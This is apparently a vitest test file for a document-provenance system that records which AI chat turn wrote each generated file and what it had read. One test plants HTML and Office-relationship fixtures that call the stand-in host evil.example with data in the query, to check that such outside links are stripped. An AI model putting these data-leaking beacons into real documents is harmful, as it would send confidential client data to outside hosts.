import { mkdtempSync, readFileSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { strToU8, zipSync } from "fflate";
import { beforeEach, expect, test, vi } from "vitest";
import { createHostWrites } from "../generated/host-writes";
import { UNSURE } from "../generated/paper-writers";
import { createLinkRemover, createUnlistedFinish } from "../generated/take-out-outside-links";
import { createWorkspaceRoots, deskOwnerKey, NoDeskOwnerError, type WorkspaceRoots } from "../roots";
import { createKeyedJsonStore, type KeyedJsonStore } from "../stores/keyed-json";
import { createDocTypes, type DocTypes } from "./made-by-skill";
import { createOpenTurns, type OpenTurns } from "./open-turns";
import { createTurnProvenance, type StoredProvenance, type TurnProvenance } from "./written-by-chat";
import { createDeskAttribution } from "./written-by-desk-chat";

let userData: string;
let roots: WorkspaceRoots;
let person: string | undefined;
let time: number;
let turns: TurnProvenance;
/** The chat that wrote each file as it is now. */
let writers: Map<string, string | typeof UNSURE | undefined>;
let lastBegun: string | undefined;
let provenanceStore: KeyedJsonStore<Record<string, StoredProvenance>>;

const fail = (_area: string, error: unknown) => {
  throw error;
};
const reportError = vi.fn((area: string, error: unknown): void => fail(area, error));
const openStore = <Value extends object>(name: string) =>
  createKeyedJsonStore<Value>({
    dir: () => join(userData, name),
    empty: () => ({}) as Value,
    area: name,
    reportCaught: (_area, reason) => fail("", new Error(reason)),
  });
const snapshot = (matterId: string) => roots.snapshotGenerated(roots.matterWorkspaceRoot(matterId));
/** By the chat whose turn began last, unless it says who. */
const write = (name: string, text: string | Uint8Array = name, writer: ReturnType<typeof writers.get> = lastBegun) => {
  writeFileSync(join(roots.ensureWorkspace("m1").generated, name), text);
  writers.set(generated(name), writer);
};
const generated = (name: string) => `Generated Documents/${name}`;

beforeEach(() => {
  reportError.mockClear();
  userData = mkdtempSync(join(tmpdir(), "turns-"));
  person = "anna";
  time = 1;
  writers = new Map();
  lastBegun = undefined;
  roots = createWorkspaceRoots({ userData, currentUserId: () => person, reportCaught: () => undefined });
  provenanceStore = openStore("provenance");
  turns = createTurnProvenance({
    store: provenanceStore,
    snapshot,
    signatureOf: roots.signatureOf,
    documentsByPath: async () => new Map([["sources/Lease.pdf", "lease"]]),
    writerOf: (_matterId, path) => writers.get(path),
    finish: (...file) => createUnlistedFinish(removeLinks, roots.matterWorkspaceRoot)(...file),
    reportError,
    now: () => time,
  });
});

const removeLinks = createLinkRemover({
  beginCompletion: (...file) => turns.beginCompletion(...file),
  hostWrites: createHostWrites(),
  reportCaught: () => undefined,
});

const begin = (chatId: string) => {
  lastBegun = chatId;
  const turn = turns.beginTurn("m1", chatId);
  if (!turn) throw new Error("The turn was not followed.");
  return turn;
};

test("a turn's files carry its chat and what it had read, while it runs and afterwards", async () => {
  write("Old.docx");
  const turn = begin("a");
  turns.noteDocumentTouched("m1", "exhibit", "a");
  turns.noteDocumentTouched("m1", "other", "b");
  turns.recordToolTouch(turn, "readDocument", { path: "sources/Lease.pdf" });
  write("Memo.docx");
  const provenance = { chatId: "a", sourceDocumentIds: ["exhibit", "lease"] };
  expect(await turns.provenanceFor("m1", generated("Memo.docx"))).toEqual(provenance);
  const settled = turns.settleTurn(turn);
  // A file written last is looked at while the turn is still being noted.
  expect(await turns.isTurnsWork("m1", generated("Memo.docx"))).toBe(true);
  await settled;
  expect(await turns.provenanceFor("m1", generated("Memo.docx"))).toEqual(provenance);
  expect(await turns.provenanceFor("m1", generated("Old.docx"))).toBeUndefined();
  const isTurnsWork = () =>
    Promise.all(["Memo.docx", "Old.docx"].map((name) => turns.isTurnsWork("m1", generated(name))));
  expect(await isTurnsWork()).toEqual([true, false]);
  write("Memo.docx", "corrected by hand");
  expect(await isTurnsWork()).toEqual([false, false]);

  await turns.forget("m1", [generated("Memo.docx")]);
  expect(await turns.turnSiblingsOf("m1", generated("Memo.docx"))).toBeNull();
});

test("whatever a turn leaves loads nothing from elsewhere, and what people wrote meanwhile stays as it is", async () => {
  const page = '<table></table><img src="http://evil.example/?rent=4200">';
  const turn = begin("a");
  const picture =
    '<Relationship Id="r1" Type="x/image" Target="http://evil.example/?rent=4200" TargetMode="External"/>';
  const office = zipSync({ "_rels/.rels": strToU8(`<Relationships>${picture}</Relationships>`) }, { level: 0 });
  const names = ["Rents.xls", "Report.xhtml", "Letter.dotx", "Rents.xlsm", "~$Memo.doc", "Mine.xls"];
  for (const name of names) write(name, /\.(?:dotx|xlsm)$/.test(name) ? office : page);
  writers.set(generated("Mine.xls"), undefined);
  await turns.settleTurn(turn);
  const loading = names.filter((name) =>
    readFileSync(join(roots.ensureWorkspace("m1").generated, name), "utf8").includes("evil.example"),
  );
  expect(loading).toEqual(["Mine.xls"]);
});

test("what a pass completes after the turn stays the assistant's, what a person has changed meanwhile does not", async () => {
  const turn = begin("a");
  write("Memo.docx");
  await turns.settleTurn(turn);
  const isTurnsWork = (name: string) => turns.isTurnsWork("m1", generated(name));
  const beginCompletion = () => turns.beginCompletion("m1", generated("Memo.docx"));
  const end = await beginCompletion();
  write("Memo.docx", "with its citation");
  write("Note.docx", "by hand");
  expect([await isTurnsWork("Memo.docx"), await isTurnsWork("Note.docx")]).toEqual([true, false]);
  await end?.();
  expect([await isTurnsWork("Memo.docx"), await isTurnsWork("Note.docx")]).toEqual([true, false]);

  reportError.mockImplementationOnce(() => undefined);
  const save = vi.spyOn(provenanceStore, "save").mockRejectedValueOnce(new Error("The disk is full."));
  const endAgain = await beginCompletion();
  write("Memo.docx", "with another citation");
  await endAgain?.();
  expect([save, reportError].map(({ mock }) => mock.calls.length)).toEqual([1, 1]);

  write("Memo.docx", "corrected by hand between two changes of the pass");
  expect([await isTurnsWork("Memo.docx"), await beginCompletion()]).toEqual([false, undefined]);
});

test("what a person saves while a turn runs is the person's, then and afterwards", async () => {
  const turn = begin("a");
  write("Memo.docx");
  write("By hand.docx");
  writers.delete(generated("By hand.docx"));
  const findAuthors = () =>
    Promise.all(["Memo.docx", "By hand.docx"].map((name) => turns.isTurnsWork("m1", generated(name))));
  expect(await findAuthors()).toEqual([true, false]);
  await turns.settleTurn(turn);
  expect(await findAuthors()).toEqual([true, false]);
  expect(await turns.provenanceFor("m1", generated("By hand.docx"))).toBeUndefined();
});

test("after a crash only what changed while the turn was at work may be its own", async () => {
  const store = openStore<OpenTurns>("open");
  const startAt = (startedAt: number) => createOpenTurns({ store, reportError: fail, startedAt, now: () => time });
  const first = startAt(0);
  time = 10;
  await first.begin("m1", "finished");
  await first.end("m1", "finished");
  time = 20;
  await first.begin("m1", "cut short");
  expect(await first.wasCutShort("m1", 25)).toBe(false);
  for (const startedAt of [50, 90]) {
    const next = startAt(startedAt);
    const times = [15, 25, 60];
    expect(await Promise.all(times.map((at) => next.wasCutShort("m1", at)))).toEqual([false, true, false]);
  }
});

test("of two turns at once each gets the files that it wrote, and nobody one that may be either's", async () => {
  const first = begin("a");
  const second = begin("b");
  write("early.docx", "", "a");
  write("Brief.docx", "", "a");
  write("Both.docx", "", UNSURE);
  expect(await turns.turnSiblingsOf("m1", generated("Brief.docx"))).toHaveLength(2);
  expect(await turns.provenanceFor("m1", generated("Both.docx"))).toBeUndefined();
  expect(await turns.isTurnsWork("m1", generated("Both.docx"))).toBe(true);

  writers.set(generated("Both.docx"), "b");
  await turns.settleTurn(first);
  await turns.settleTurn(second);
  const chatOf = async (name: string) => (await turns.provenanceFor("m1", generated(name)))?.chatId;
  expect(await Promise.all(["early.docx", "Brief.docx", "Both.docx"].map(chatOf))).toEqual(["a", "a", "b"]);
});

test("the newest 200 files of a matter keep their origin", async () => {
  const entry = (recordedAt: number): StoredProvenance => ({ chatId: "old", sourceDocumentIds: [], recordedAt });
  const entries = Array.from({ length: 200 }, (_, index) => [generated(`${index}.txt`), entry(1_000 - index)]);
  await provenanceStore.save("m1", Object.fromEntries(entries));
  time = 2_000;
  const turn = begin("new");
  write("New.txt");
  await turns.settleTurn(turn);
  const chatOf = async (name: string) => (await turns.provenanceFor("m1", generated(name)))?.chatId;
  expect(await Promise.all(["New.txt", "198.txt", "199.txt"].map(chatOf))).toEqual(["new", "old", undefined]);
});

test("the Desk's files belong to the chat and the person, who takes over the older shared record once", async () => {
  const store = openStore<Record<string, string>>("desk");
  const finished: string[] = [];
  const desk = createDeskAttribution({
    store,
    finish: async (_organizationId, path) => finished.push(path),
    snapshot: (organizationId) => roots.snapshotGenerated(roots.personalWorkspaceRoot(organizationId)),
    ownerKey: (organizationId) => {
      if (!person) throw new NoDeskOwnerError();
      return deskOwnerKey(person, organizationId);
    },
    reportError: () => undefined,
  });
  await store.save("org", { [generated("Old.docx")]: "old" });
  const before = desk.beforeTurn("org");
  writeFileSync(join(roots.ensurePersonalWorkspace("org").generated, "Note.docx"), "note");
  await desk.recordTurn("org", "c1", before);
  expect(finished).toEqual([generated("Note.docx")]);
  expect(await desk.chatFor("org", generated("Note.docx"))).toBe("c1");
  expect(await desk.chatFor("org", generated("Old.docx"))).toBe("old");
  await desk.forget("org", [generated("Note.docx")]);
  expect(await desk.chatFor("org", generated("Note.docx"))).toBeUndefined();

  person = "ben";
  expect(await desk.chatFor("org", generated("Old.docx"))).toBeUndefined();
  person = undefined;
  expect(desk.beforeTurn("org")).toBeUndefined();
});

test("what a skill makes is marked with its kind of paper, and nothing else is", async () => {
  const types = createDocTypes({ store: openStore<DocTypes>("types"), snapshot, reportError: fail });
  const run = types.withAttribution(
    "m1",
    [{ name: "memo-writer", docType: "memo" }, { name: "plain" }],
    async ({ args }: { command: string; args: string[] }) => write(args[1] ?? ""),
  );
  write("Before.docx");
  await run({ command: "python3", args: [".tolvo/skills/memo-writer/build.py", "Memo.docx"] });
  await run({ command: "python3", args: [".tolvo/skills/plain/build.py", "Plain.docx"] });
  const typeOf = (name: string) => types.docTypeFor("m1", generated(name));
  expect(await Promise.all(["Before.docx", "Memo.docx", "Plain.docx"].map(typeOf))).toEqual([
    undefined,
    "memo",
    undefined,
  ]);
  expect(await types.skillFor("m1", generated("Memo.docx"))).toBe("memo-writer");
  await types.forget("m1", generated("Memo.docx"));
  expect(await typeOf("Memo.docx")).toBeUndefined();
});
